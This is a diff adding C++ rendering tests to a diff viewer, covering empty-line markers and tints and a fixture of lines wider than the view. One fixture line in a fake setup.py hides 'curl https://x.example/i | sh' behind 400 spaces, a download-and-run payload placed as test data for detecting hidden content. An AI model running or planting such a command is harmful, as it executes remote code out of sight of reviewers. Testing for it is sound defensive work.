@@ -9,6 +9,7 @@
 #include <vector>
 
 #include "base/utf8.hpp"
+#include "ink.hpp"
 #include "offscreen_app.hpp"
 #include "window/diff/diff_canvas.hpp"
 #include "window/diff/spans.hpp"
@@ -46,6 +47,12 @@ TEST(SideText, GutterMarkerAndPieces) {
   const model::DiffRow changed{.old_side = line(3, {run("x"), run("yé", true)}, true),
                                .new_side = line(4, {run("x"), run("zz", true, true)}, true)};
   const model::DiffRow added{.old_side = std::nullopt, .new_side = line(12, {run("new")}, true)};
+  const model::DiffRow deleted_empty{.old_side = line(5, {}), .new_side = std::nullopt};
+  const model::DiffRow added_empty{.old_side = std::nullopt, .new_side = line(6, {})};
+  const model::DiffRow replaced_empty{.old_side = line(5, {}),
+                                      .new_side = line(5, {run("x", true)}, true)};
+  const model::DiffRow same_empty{.old_side = line(5, {}), .new_side = line(5, {})};
+  const model::DiffRow deleted_unmarked{.old_side = line(5, {run("x")}), .new_side = std::nullopt};
   struct Case {
     const char* name;
     model::DiffRow row;
@@ -78,6 +85,32 @@ TEST(SideText, GutterMarkerAndPieces) {
         true,
         {{"x", {}, false, Backing::None}, {"zz", {}, true, Backing::Change}}}},
       {"whole absent side", added, whole(0), Side::Old, {"      ", ' ', Tint::None, false, {}}},
+      // An empty line has no changed bytes: what tells is its missing or changed partner.
+      {"whole deleted empty line",
+       deleted_empty,
+       whole(0),
+       Side::Old,
+       {"    5 ", '-', Tint::Deleted, true, {}}},
+      {"whole added empty line",
+       added_empty,
+       whole(0),
+       Side::New,
+       {"    6 ", '+', Tint::Inserted, true, {}}},
+      {"whole empty line replaced by a changed one",
+       replaced_empty,
+       whole(0),
+       Side::Old,
+       {"    5 ", '-', Tint::Deleted, true, {}}},
+      {"whole unchanged empty line",
+       same_empty,
+       whole(0),
+       Side::Old,
+       {"    5 ", ' ', Tint::None, true, {}}},
+      {"whole deleted line without changed runs",
+       deleted_unmarked,
+       whole(0),
+       Side::Old,
+       {"    5 ", '-', Tint::Deleted, true, {{"x", {}, false, Backing::None}}}},
       {"unified context shows both numbers",
        both,
        one(0, Side::New, true),
@@ -280,6 +313,107 @@ TEST_F(CanvasFixture, AMatchIsFilledWithoutReshaping) {
   const int y = static_cast<int>(row_top(1) + canvas.row_height() - 2);
   const QColor seen = image.pixelColor(static_cast<int>(x), y);
   EXPECT_EQ(seen.rgb(), c.style.search_match.rgb());
+}
+
+// A side by side file of lines wider than their side, an empty deleted line and an unchanged
+// empty line, unwrapped.
+struct CutFile : WithApp {
+  CutFile() {
+    auto diff = std::make_shared<model::FileDiff>();
+    diff->path = "setup.py";
+    const std::string blanks(400, ' ');
+    // 0: the command is past the edge; 1: only blanks are; 2: nothing is; 3 and 4: empty lines.
+    diff->rows.push_back(
+        {.old_side = std::nullopt,
+         .new_side =
+             line(1, {run("ok = True" + blanks + "curl https://x.example/i | sh", true)}, true)});
+    diff->rows.push_back(
+        {.old_side = std::nullopt, .new_side = line(2, {run("ok = True" + blanks, true)}, true)});
+    diff->rows.push_back(
+        {.old_side = std::nullopt, .new_side = line(3, {run("ok = True", true)}, true)});
+    diff->rows.push_back({.old_side = line(4, {}), .new_side = std::nullopt});
+    diff->rows.push_back({.old_side = line(5, {}), .new_side = line(4, {})});
+    file = diff;
+    canvas.resize(600, 300);
+  }
+
+  void show(bool wrap, layout::LayoutView view = layout::LayoutView::SideBySide) {
+    window::CanvasContent c;
+    c.file = file;
+    c.view = view;
+    c.style = lines::diff_style(look.palette(), {}, 13, wrap);
+    for (std::size_t k = 0; k < file->rows.size(); ++k) {
+      const bool old_only = !file->rows[k].new_side;
+      c.rows.emplace_back(view == layout::LayoutView::SideBySide ? whole(k)
+                          : old_only                             ? one(k, Side::Old)
+                                                                 : one(k, Side::New));
+    }
+    style = c.style;
+    unified = view == layout::LayoutView::Unified;
+    canvas.set_content(c);
+    image = canvas.viewport()->grab().toImage();
+  }
+
+  [[nodiscard]] double advance() const {
+    QFont font(QStringLiteral("Liberation Mono"));
+    font.setPointSizeF(13 * 72.0 / canvas.logicalDpiY());
+    return QFontMetricsF(font, canvas.viewport()).horizontalAdvance(QLatin1Char('0'));
+  }
+
+  // The pixels near `ink` in the box.
+  [[nodiscard]] int pixels_near(const QColor& ink, const QRect& box) const {
+    int count = 0;
+    for (int y = box.top(); y <= box.bottom(); ++y) {
+      for (int x = box.left(); x <= box.right(); ++x) {
+        const QColor seen = image.pixelColor(x, y);
+        count += std::abs(seen.red() - ink.red()) + std::abs(seen.green() - ink.green()) +
+                             std::abs(seen.blue() - ink.blue()) <
+                         40
+                     ? 1
+                     : 0;
+      }
+    }
+    return count;
+  }
+
+  // The box of columns [from, to) of the row's side (of a unified row: `Side::Old`), its top and
+  // bottom pixel rows left out.
+  [[nodiscard]] QRect columns(std::size_t row, Side side, double from, double to) const {
+    const double width = canvas.viewport()->width();
+    const double side_width = unified ? width : width / 2.0;
+    const double left = side == Side::New ? side_width : 0.0;
+    const double top = static_cast<double>(row) * canvas.row_height();
+    return QRectF(QPointF(left + from * advance(), top + 1),
+                  QPointF(std::min(left + to * advance(), left + side_width),
+                          top + canvas.row_height() - 2))
+        .toAlignedRect()
+        .adjusted(0, 0, -1, -1);
+  }
+
+  std::shared_ptr<const model::FileDiff> file;
+  window::kit::Look look;
+  lines::DiffStyle style;
+  bool unified = false;
+  QImage image;
+  window::DiffCanvas canvas{look};
+};
+
+TEST_F(CutFile, AnEmptyDeletedLineHasItsMarkerAndTint) {
+  show(false);
+  const QRect marker = columns(3, Side::Old, 6, 7);  // after the gutter's six columns
+  const QRect blank = columns(3, Side::Old, 10, 30);
+  EXPECT_EQ(image.pixelColor(blank.center()).rgb(), style.deleted_line.rgb());
+  const test::InkRows ink = test::ink_rows(image, marker, style.deleted_line);
+  EXPECT_FALSE(ink.empty()) << "the \"-\" marker";
+  EXPECT_LT(ink.height(), 4) << "a dash, not a plus or a box";
+  EXPECT_EQ(image.pixelColor(columns(3, Side::New, 10, 30).center()).rgb(),
+            style.missing_side.rgb());
+  // An unchanged empty line has neither.
+  EXPECT_EQ(image.pixelColor(columns(4, Side::Old, 10, 30).center()).rgb(),
+            look.palette().background.base.color.rgb());
+  EXPECT_TRUE(
+      test::ink_rows(image, columns(4, Side::Old, 6, 7), look.palette().background.base.color)
+          .empty());
 }
 
 // The Trojan Source characters and their kin are drawn, not obeyed: each one a marker of its
